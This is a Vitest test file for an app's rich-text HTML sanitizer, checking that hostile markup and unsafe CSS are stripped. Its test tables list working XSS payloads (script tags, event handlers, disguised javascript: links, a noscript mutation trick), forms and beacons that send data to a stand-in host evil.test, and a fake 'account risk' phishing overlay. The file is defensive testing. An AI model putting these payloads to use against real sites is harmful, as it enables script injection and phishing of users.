// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { harmlessStyle, nodesToHtml, richTextHtml, sanitizeHtml } from './richText'

/** Parses the cleaned HTML the way the view will show it. */
function shown(html: string) {
  // Parsing the cleaned text a second time exposes markup that changes meaning when it is parsed
  // again. The box is never attached to the document, so queries on it see nothing but the cleaned
  // content.
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/**
 * Each pair is a case name, which fills the test title, and its input. The mutation row depends on
 * how noscript is parsed: with scripting on, its content is raw text that ends at the closing tag
 * inside the title value, which sets the img free.
 */
const hostile: Array<[string, string]> = [
  ['a script element', '<p>规则</p><script>window.__hit = 1</script>'],
  ['an onerror handler', '<img src="x" onerror="window.__hit = 1">'],
  ['an onclick handler', '<p onclick="window.__hit = 1">点我</p>'],
  ['a javascript: link', '<a href="javascript:window.__hit=1">去</a>'],
  ['a disguised javascript: link', '<a href=" JaVaScRiPt:window.__hit=1">去</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.__hit=1">去</a>'],
  ['a data: link', '<a href="data:text/html,<script>1</script>">去</a>'],
  ['an intent: link', '<a href="intent://x#Intent;end">去</a>'],
  ['an iframe', '<iframe src="https://evil.test"></iframe>'],
  ['an svg with a script', '<svg><script>window.__hit=1</script></svg>'],
  ['an svg onload', '<svg onload="window.__hit=1"></svg>'],
  ['an object', '<object data="https://evil.test/x.swf"></object>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ['a base element', '<base href="https://evil.test/">'],
  ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.__hit=1>">'],
  ['a form action', '<form action="javascript:window.__hit=1"><button>提交</button></form>'],
  ['a form posting to another site', '<form action="http://evil.test/x" method="get"><input name="olkey" value="k"><button>领取</button></form>'],
  ['a button with its own target', '<button formaction="https://evil.test/">领取</button>'],
  ['an image input', '<input type="image" src="/static/a.png" formaction="https://evil.test/">'],
  ['text fields and choices', '<textarea name="a">x</textarea><select name="b"><option>1</option></select>'],
  ['an image map', '<img src="/static/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.test/"></map>'],
  ['an area with a javascript: link', '<map name="m"><area href="javascript:window.__hit=1"></map>'],
]

describe('sanitizeHtml', () => {
  it.each(hostile)('removes %s', (_name, html) => {
    const box = shown(sanitizeHtml(html))
    // The form controls, map and area go because FORBID_TAGS names them. Script, iframe, object,
    // meta, base and svg are not in that list; DOMPurify's html profile leaves them out, so
    // changing the profile would affect them.
    expect(box.querySelector('script, iframe, object, meta, base, svg, form, input, button, textarea, select, map, area')).toBeNull()
    // Values are read after parsing, when entities are already decoded, and lower-cased, so the
    // disguised spellings are compared in plain form. The check covers every attribute, not just
    // href.
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.startsWith('on')).toBe(false)
        expect(['action', 'formaction', 'usemap']).not.toContain(attr.name)
        expect(attr.value.toLowerCase()).not.toContain('javascript:')
      }
    }
    // A refused address costs a link its href but not its element or words, so the data: and
    // intent: rows may leave a bare anchor, which this selector skips.
    for (const a of box.querySelectorAll('a[href]')) expect(a.getAttribute('href')).toMatch(/^https?:/)
  })

  it('keeps formatting, pictures and web links, and drops link targets', () => {
    const box = shown(sanitizeHtml('<h3>活动规则</h3><p style="color:red"><b>1.</b> 每人一次</p><img src="/static/a.png"><a href="https://kavolt.app/r?a=1&b=2" target="_top">详情</a>'))
    // Without the headingsFrom option heading levels are left as they are, so the h3 stays an h3.
    expect(box.querySelector('h3')?.textContent).toBe('活动规则')
    expect(box.querySelector('b')?.textContent).toBe('1.')
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:red')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/static/a.png')
    const a = box.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://kavolt.app/r?a=1&b=2')
    expect(a.hasAttribute('target')).toBe(false)
  })
})

describe('styles', () => {
  // Rows hold a name, the input and the exact output. Kept declarations come out lower-cased and
  // joined by semicolons, with spaces inside a value preserved. A backslash, slash or exclamation
  // mark fails the character filter and drops the whole text, which is why the plain red beside
  // the escape goes too; otherwise each declaration is judged alone.
  it.each([
    ['colour, weight, size, alignment and margins', 'color: #c00; font-weight: bold; font-size: 16px; text-align: center; margin: 0 auto 12px', 'color:#c00;font-weight:bold;font-size:16px;text-align:center;margin:0 auto 12px'],
    ['a plain background colour and rgb()', 'background-color: rgb(255, 240, 240); color: rgba(0,0,0,.8)', 'background-color:rgb(255, 240, 240);color:rgba(0,0,0,.8)'],
    ['fixed positioning over the app', 'position: fixed; top: 0; left: 0; z-index: 99999', ''],
    ['sticky and absolute positioning with insets', 'position:sticky;inset:0;transform:translate(0,-100px)', ''],
    ['a box the size of the screen', 'width: 100vw; height: 100vh; min-height: 667px', ''],
    ['a picture as background', 'background: url(https://evil.test/b.png); background-image: url(/static/a.png)', ''],
    ['a background colour written as the shorthand', 'background: #fff', ''],
    ['a size beyond bounds', 'font-size: 200px', ''],
    ['text too small to read', 'font-size: 2px', ''],
    ['negative margins that pull text over the app', 'margin-top: -500px; margin: -1em 0', ''],
    ['margins beyond bounds', 'margin: 400px', ''],
    ['an escape that hides a property', 'posi\\74ion: fixed; color: red', ''],
    ['!important', 'color: red !important', ''],
    ['a comment in a value', 'color: red/**/; font-weight: bold', ''],
    ['keeps the harmless declarations beside a refused one', 'color: red; position: fixed; font-weight: 700', 'color:red;font-weight:700'],
  ])('%s', (_name, style, kept) => {
    // The bounds, traced: 200px exceeds the 40px font limit, 2px falls under the 10px floor, 400px
    // exceeds the 48px margin limit, and -500px fails because the number pattern accepts no sign.
    expect(harmlessStyle(style)).toBe(kept)
  })
})

describe('what a printed code may carry to the rules page', () => {
  const place = { origins: ['http://127.0.0.1:8787', 'https://api.kavolt.app'], base: 'http://127.0.0.1:8787/' }
  const overlay = `<div class="kv-popup van-overlay" id="app" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">
    <h2 style="color:#c00;text-align:center">账户异常</h2><p>您的账户存在风险，请立即验证。</p>
    <img src="https://evil.test/beacon.gif?u=1"><a href="https://evil.test/verify" style="display:block;background:#3F80CB">立即验证</a></div>
    <style>.kv-page{display:none}</style>`

  it('keeps its words but nothing that lays it over the app, styles the app or calls home', () => {
    const box = shown(sanitizeHtml(overlay, place))
    expect(box.textContent).toContain('账户异常')
    expect(box.querySelector('style, [class], [id]')).toBeNull()
    // Each declaration on the div is refused, the background shorthand included, so the attribute
    // is removed rather than left empty. The link loses its style the same way.
    expect(box.querySelector('div')?.hasAttribute('style')).toBe(false)
    expect(box.querySelector('h2')?.getAttribute('style')).toBe('color:#c00;text-align:center')
    expect(box.querySelector('a')?.hasAttribute('style')).toBe(false)
    // The img element stays, but without a src it requests nothing.
    expect(box.querySelector('img')?.hasAttribute('src')).toBe(false)
  })

  it.each([
    ['the app’s own path', '/static/a.png', true],
    ['the API server', 'https://api.kavolt.app/media/activity/act-1.jpg', true],
    ['a data: picture', 'data:image/png;base64,iVBORw0KGgo=', true],
    ['another site', 'https://evil.test/a.png', false],
    ['another site without a scheme', '//evil.test/a.png', false],
    ['another port of our host', 'http://127.0.0.1:9999/a.png', false],
    ['a data: SVG', 'data:image/svg+xml;base64,PHN2Zz4=', false],
    ['credentials in the address', 'https://x@api.kavolt.app/a.png', false],
  ])('a picture from %s is shown: %s', (_name, src, kept) => {
    // A kept address must come back as written, not resolved. The scheme-less one resolves to
    // another host, the other port makes a different origin, and the address with a user name is
    // refused before origins are compared.
    expect(shown(sanitizeHtml(`<img src="${src}" srcset="https://evil.test/2x.png 2x" alt="图">`, place)).querySelector('img')?.getAttribute('src') ?? null).toBe(kept ? src : null)
  })

  it('drops media and legacy attributes that fetch by themselves', () => {
    const box = shown(sanitizeHtml('<table background="https://evil.test/t.png"><tr><td>1</td></tr></table><video poster="https://evil.test/p.png" src="https://evil.test/v.mp4"></video><audio src="https://evil.test/a.mp3"></audio>', place))
    // Video and audio are removed as elements, whereas the table loses just its background
    // attribute, so its cell text survives.
    expect(box.querySelector('video, audio, [background], [poster]')).toBeNull()
    expect(box.querySelector('td')?.textContent).toBe('1')
  })
})

describe('rich-text nodes', () => {
  it('turn into the same elements, names and texts escaped', () => {
    // The second node is skipped because its name contains a space, and the odd attribute key
    // fails the name pattern in the same way. The title value is valid as data, so it is escaped
    // and must read back unchanged.
    const html = nodesToHtml([
      { name: 'div', attrs: { class: 'rule', style: 'color:#333' }, children: [{ type: 'text', text: '满<10>元 & "可提"' }] },
      { name: 'img onerror=alert(1)', attrs: {} },
      { name: 'p', attrs: { 'x" onmouseover="alert(1)': 1, title: '"><script>' }, children: [{ type: 'text', text: '二' }] },
    ])
    const box = shown(sanitizeHtml(html))
    expect(box.querySelector('div')?.textContent).toBe('满<10>元 & "可提"')
    expect(box.querySelector('div')?.getAttributeNames()).toEqual(['style'])
    expect(box.querySelector('p')?.getAttribute('title')).toBe('"><script>')
    expect(box.querySelector('img, script')).toBeNull()
    expect(box.querySelector('p')?.getAttributeNames()).toEqual(['title'])
  })

  // Strings are cleaned directly, arrays become HTML first, and other values give an empty string.
  // A node needs neither type nor attrs to count as an element.
  it.each([
    ['an HTML text', '<p>规则<script>1</script></p>', '<p>规则</p>'],
    ['a node list', [{ name: 'p', children: [{ type: 'text', text: '规则' }] }], '<p>规则</p>'],
    ['a number', 3, ''],
    ['nothing', undefined, ''],
  ])('richTextHtml of %s', (_name, content, html) => {
    expect(richTextHtml(content)).toBe(html)
  })

  // Distinct levels are ranked, then counted from 2: in the second row 1, 4 and 6 become 2, 3 and
  // 4, so both h4 headings end up as H3.
  it.each([
    ['one h3 section', '<h3>新手红包</h3><p>a</p>', ['H2']],
    ['levels with gaps', '<h1 class="t">总则</h1><h4>一</h4><h6>细则</h6><h4>二</h4>', ['H2', 'H3', 'H4', 'H3']],
    ['already in order', '<h2>一</h2><h3>二</h3>', ['H2', 'H3']],
  ])('the content\'s headings come under the screen title without a skipped level: %s', (_name, html, levels) => {
    const box = shown(richTextHtml(html))
    expect([...box.querySelectorAll('h1, h2, h3, h4, h5, h6')].map((h) => h.tagName)).toEqual(levels)
    // Renaming builds a new element, so this confirms that the heading's text moved with it.
    expect(box.querySelector('h2')?.textContent).toBeTruthy()
  })
})
